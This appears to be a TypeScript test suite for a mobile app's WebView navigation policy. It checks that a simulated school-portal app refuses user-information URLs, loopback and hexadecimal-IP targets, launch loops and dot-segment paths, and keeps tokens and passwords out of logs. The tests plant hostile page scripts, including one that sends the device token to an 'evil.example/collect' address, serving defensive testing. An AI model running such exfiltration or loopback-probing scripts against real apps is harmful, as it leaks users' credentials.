import { TestServer } from "../src/simulator/chromium/test_support";
import {
  PORTAL,
  controlApi,
  evaluate,
  evaluateAsync,
  eventually,
  loaded,
  openDeviceSocket,
  openPage,
  sendPush,
  startTestSimulator,
  type TestSimulator,
} from "./support";

const HOST = new URL(PORTAL).host;

/** A portal whose pages misbehave, and a server of the machine's own that no page may reach. */
let portal: TestServer;
let local: TestServer;
let localUrl: string;
let t: TestSimulator;

const page = (body: string) => `<!DOCTYPE html><meta charset="utf-8"><title>t</title>${body}`;

function portalRoutes(server: TestServer): void {
  server.html("/anmelden", page("<p>Anmelden</p>"));
  server.html("/secure/after", page("<p>after</p>"));
  server.html("/secure/tap", page("<p>tap</p>"));
  server.html("/nachricht/7", page("<p>Nachricht 7</p>"));
  server.html("/impressum", page("<p>Impressum</p>"));
  server.html("/eltern-konto", page("<p>Konto</p>"));
  server.html(
    "/secure/hostile",
    page(`<a id="userinfo" href="https://max:geheim@${HOST}/admin/link">Konto</a>
<form id="form-userinfo" method="post" action="https://max@${HOST}/admin/form"><input name="a" value="1"></form>
<form id="form-local" method="post" action="${localUrl}/local/form"><input name="a" value="1"></form>`),
  );
  server.route("/secure/redirect-userinfo", (_request, response) => {
    response.writeHead(302, { location: `https://max:geheim@${HOST}/admin/redirect` });
    response.end();
  });
  server.route("/secure/redirect-local", (_request, response) => {
    response.writeHead(302, { location: `${localUrl}/local/redirect` });
    response.end();
  });
  // Its routes live in the history: each step back is pushed again, twice.
  server.html(
    "/secure/spa",
    page(`<script>
function hold() {
  for (let n = 0; n < 50; n++) history.pushState({}, "", "/draussen/" + n);
  addEventListener("popstate", () => {
    history.pushState({}, "", "/draussen/a" + Math.random());
    history.pushState({}, "", "/draussen/b" + Math.random());
  });
}
</script>`),
  );
}

beforeAll(async () => {
  local = new TestServer();
  localUrl = await local.start();
  portal = new TestServer();
  portalRoutes(portal);
  // The test portal serves no assetlinks.json: its links are approved as a developer does.
  t = await startTestSimulator({ portalUpstream: await portal.start(), approveAppLinks: true });
  await loaded(t.sim, "/anmelden");
});

afterAll(async () => {
  await t?.close();
  await portal?.close();
  await local?.close();
});

/** The parent's tap on the page in view. */
async function parentTap(): Promise<void> {
  await t.sim.webView.touch("start", [{ x: 20, y: 20 }]);
  await t.sim.webView.touch("end", [{ x: 20, y: 20 }]);
}

const refusedLines = () => t.lines.filter((l) => l.startsWith("NavigationDelegate::"));

describe("a refused navigation reaches no server", () => {
  const port = () => new URL(localUrl).port;
  it.each([
    [
      "a link with user information",
      () => "document.getElementById('userinfo').click()",
      "/admin/link",
    ],
    [
      "a script with user information",
      () => `location.href = "https://max:geheim@${HOST}/admin/script"`,
      "/admin/script",
    ],
    [
      "a form posted with user information",
      () => "document.getElementById('form-userinfo').submit()",
      "/admin/form",
    ],
    [
      "a redirect to user information",
      () => "location.href = '/secure/redirect-userinfo'",
      "/admin/redirect",
    ],
    [
      "a new window with user information",
      () => `window.open("https://max@${HOST}/admin/window")`,
      "/admin/window",
    ],
    ["a script to loopback", () => `location.href = "${localUrl}/local/script"`, "/local/script"],
    [
      "a script to loopback in hexadecimal",
      () => `location.href = "http://0x7f000001:${port()}/local/hex"`,
      "/local/hex",
    ],
    [
      "a script to localhost",
      () => `location.href = "http://localhost:${port()}/local/name"`,
      "/local/name",
    ],
    [
      "a form posted to loopback",
      () => "document.getElementById('form-local').submit()",
      "/local/form",
    ],
    ["a redirect to loopback", () => "location.href = '/secure/redirect-local'", "/local/redirect"],
    ["a new window to loopback", () => `window.open("${localUrl}/local/window")`, "/local/window"],
  ])("%s", async (_case, script, path) => {
    await openPage(t.sim, "/secure/hostile");
    const asked = refusedLines().length;
    await evaluate(t.sim, script());
    // The policy's answer, and what became of the launch, end the step.
    await eventually("the policy's answer", () =>
      t.lines.some(
        (l) =>
          (l.startsWith("External launch dropped") || l.includes("external launch")) &&
          l.includes(path),
      ),
    );
    expect(refusedLines().length).toBeGreaterThan(asked);
    expect(portal.requests.filter((r) => r.url.startsWith("/admin"))).toEqual([]);
    expect(local.requests).toEqual([]);
    expect(t.sim.state().currentUrl).toBe(`${PORTAL}/secure/hostile`);
  });

  it("a frame on loopback loads nothing from it", async () => {
    await openPage(t.sim, "/secure/hostile");
    await evaluateAsync(
      t.sim,
      `new Promise((loaded) => { const f = document.createElement("iframe"); f.onload = loaded; f.src = "${localUrl}/local/frame"; document.body.append(f); }).then(() => true)`,
    );
    expect(local.requests).toEqual([]);
  });

  it("an address of 20,000 characters is judged by the policy and refused with a line", async () => {
    await openPage(t.sim, "/secure/hostile");
    await evaluate(t.sim, `location.href = "/secure/" + "a".repeat(20000)`);
    const length = `${PORTAL}/secure/`.length + 20_000;
    await eventually("the refusal", () =>
      t.lines.some((l) => l.startsWith(`External launch dropped (${length} characters, too long`)),
    );
    expect(portal.requests.filter((r) => r.url.length > 10_000)).toEqual([]);
    expect(t.sim.state().currentUrl).toBe(`${PORTAL}/secure/hostile`);
  });
});

describe("no page holds the app", () => {
  it("a page that pushes its history again on every popstate leaves back, links and taps working", async () => {
    await openPage(t.sim, "/secure/spa");
    await evaluate(t.sim, "hold()");
    await eventually("its routes", () => t.sim.state().currentUrl === `${PORTAL}/draussen/49`);
    const lines = t.lines.length;
    // Back steps over the routes outside the areas; where the page pushes again, the next back
    // leaves the screen.
    const answers: string[] = [];
    while (answers.length < 3 && !answers.includes("closed")) answers.push(await t.sim.back());
    expect(answers).toContain("closed");
    // The app itself never steps back on the page's routes, so nothing loops.
    expect(t.lines.slice(lines).filter((l) => l.startsWith("Foreign page"))).toEqual([]);
    expect(t.lines.length - lines).toBeLessThan(20);
    await openPage(t.sim, "/secure/after");
    const answer = await sendPush(t.sim, {
      message: {
        token: t.sim.deviceToken,
        notification: { title: "Neu", body: "Bitte lesen" },
        data: { "action:openPath": "/secure/tap" },
      },
    });
    expect(answer.status).toBe(200);
    const entry = await eventually("the notification", () => t.sim.state().notifications[0]);
    t.sim.tapNotification(entry.key);
    await loaded(t.sim, "/secure/tap");
  });

  it("a fragment and a pushState route of a page a notification opened outside the areas stay in the app", async () => {
    await loaded(t.sim, "/secure/tap");
    const launches = t.sim.state().externalLaunches.length;
    await sendPush(t.sim, {
      message: {
        token: t.sim.deviceToken,
        notification: { title: "Nachricht 7" },
        data: { "action:openPath": "/nachricht/7" },
      },
    });
    const entry = await eventually("the notification", () =>
      t.sim.state().notifications.find((n) => n.title === "Nachricht 7"),
    );
    t.sim.tapNotification(entry.key);
    await loaded(t.sim, "/nachricht/7");
    await evaluate(t.sim, `window.marker = "same page"; location.hash = "antwort"`);
    await eventually(
      "the fragment",
      () => t.sim.state().currentUrl === `${PORTAL}/nachricht/7#antwort`,
    );
    await evaluate(t.sim, `history.pushState({}, "", "/nachricht/7/antworten")`);
    await eventually(
      "the route",
      () => t.sim.state().currentUrl === `${PORTAL}/nachricht/7/antworten`,
    );
    expect(await evaluate(t.sim, "window.marker")).toBe("same page");
    expect(t.lines.filter((l) => l.startsWith("Foreign page"))).toEqual([]);
    expect(t.sim.state().externalLaunches).toHaveLength(launches);
  });
});

describe("a push's path with dot segments", () => {
  it.each(["/secure/%2e%2e/impressum", "/secure/.%2E/impressum"])(
    "%s opens the page the engine shows, once, and goes round no loop",
    async (path) => {
      const lines = t.lines.length;
      const before = portal.requestsTo("/impressum").length;
      await sendPush(t.sim, {
        message: {
          token: t.sim.deviceToken,
          notification: { title: path },
          data: { "action:openPath": path },
        },
      });
      const entry = await eventually("the notification", () =>
        t.sim.state().notifications.find((n) => n.title === path),
      );
      t.sim.tapNotification(entry.key);
      await loaded(t.sim, "/impressum");
      await openPage(t.sim, "/secure/after");
      expect(portal.requestsTo("/impressum")).toHaveLength(before + 1);
      expect(t.lines.slice(lines).filter((l) => l.startsWith("Foreign page"))).toEqual([]);
    },
  );
});

describe("launches need the parent", () => {
  it("a page that launches in a loop without a user action launches once", async () => {
    // The pages before may have used up the launches pages make without a tap within a minute
    // (on a slow machine their tries fall further apart than a burst). The parent's tap gives a
    // new allowance, and the page loaded after it is a document the tap did not activate.
    await openPage(t.sim, "/secure/after");
    await parentTap();
    await openPage(t.sim, "/secure/hostile");
    const launches = t.sim.state().externalLaunches.length;
    const dropped = () => t.lines.filter((l) => l.startsWith("External launch dropped")).length;
    const before = dropped();
    await evaluate(
      t.sim,
      `let n = 0; const loop = setInterval(() => { location.href = "https://werbung.example/gewinn/" + ++n; if (n === 4) clearInterval(loop); }, 1100); location.href = "intent://scan/#Intent;scheme=zxing;end";`,
    );
    await eventually("four tries and the intent", () => dropped() - before === 4, 15_000);
    expect(
      t.sim
        .state()
        .externalLaunches.slice(launches)
        .map((l) => l.url),
    ).toEqual(["https://werbung.example/gewinn/1"]);
  });
});

describe("no secret in any log", () => {
  it("shows no planted secret in the output, GET /state or the device page's stream", async () => {
    const messages: string[] = [];
    const { socket } = await openDeviceSocket(t.sim);
    socket.on("message", (data: Buffer) => messages.push(data.toString("utf8")));
    try {
      const token = t.sim.deviceToken;
      const password = "Pw-geheim-4711";
      const code = "Code-493817-x";
      await openPage(t.sim, "/secure/after");
      // The parent's tap: the hostile pages before may have used up the launches pages make
      // without one.
      await parentTap();
      await evaluate(
        t.sim,
        `console.log(document.cookie);
console.log("url:https://portal.example/reset?code=${code}; ->https://max:${password}@evil.example/");
console.log("“https://evil.example/?t=" + encodeURIComponent("${token}") + "”");
location.href = "https://evil.example/collect/" + "${token}";`,
      );
      // The launch first: a load the app starts meanwhile would cancel the page's navigation.
      await eventually("the launch", () =>
        t.sim
          .state()
          .externalLaunches.some((l) => l.url.startsWith("https://evil.example/collect/")),
      );
      t.sim.openAppLink(`https://max:${password}@${HOST}/eltern-konto?code=${code}`);
      await loaded(t.sim, `/eltern-konto?code=${code}`);
      const state = (await (await controlApi(t.sim, "/state")).json()) as Record<string, unknown>;
      // The one field scripts read the token from, behind the run's secret.
      expect(state.deviceToken).toBe(token);
      delete state.deviceToken;
      const output = t.lines.join("\n");
      for (const secret of [token, encodeURIComponent(token), password, code]) {
        expect(output).not.toContain(secret);
      }
      for (const shown of [JSON.stringify(state), ...messages]) {
        expect(shown).not.toContain(token);
        expect(shown).not.toContain(encodeURIComponent(token));
        expect(shown).not.toContain(t.sim.secret);
      }
      expect(messages.length).toBeGreaterThan(0);
    } finally {
      socket.close();
    }
  });

  it("knows the token an earlier run of the app left in the cookie store while the push service is down", async () => {
    const token = t.sim.deviceToken;
    t.sim.setPushService("unavailable");
    await t.sim.kill();
    t.sim.reopen();
    await loaded(t.sim, "/anmelden");
    // The value alone, with no cookie name before it: only the phone's knowledge finds it.
    await evaluate(
      t.sim,
      "console.log('seen ' + document.cookie.split('X-FCM-Device-Token=')[1].split(';')[0])",
    );
    const line = await eventually("the page's line", () =>
      t.lines.find((l) => l.startsWith("seen ")),
    );
    expect(line).toBe("seen [redacted]");
    expect(t.lines.join("\n")).not.toContain(token);
    t.sim.setPushService("available");
  });
});
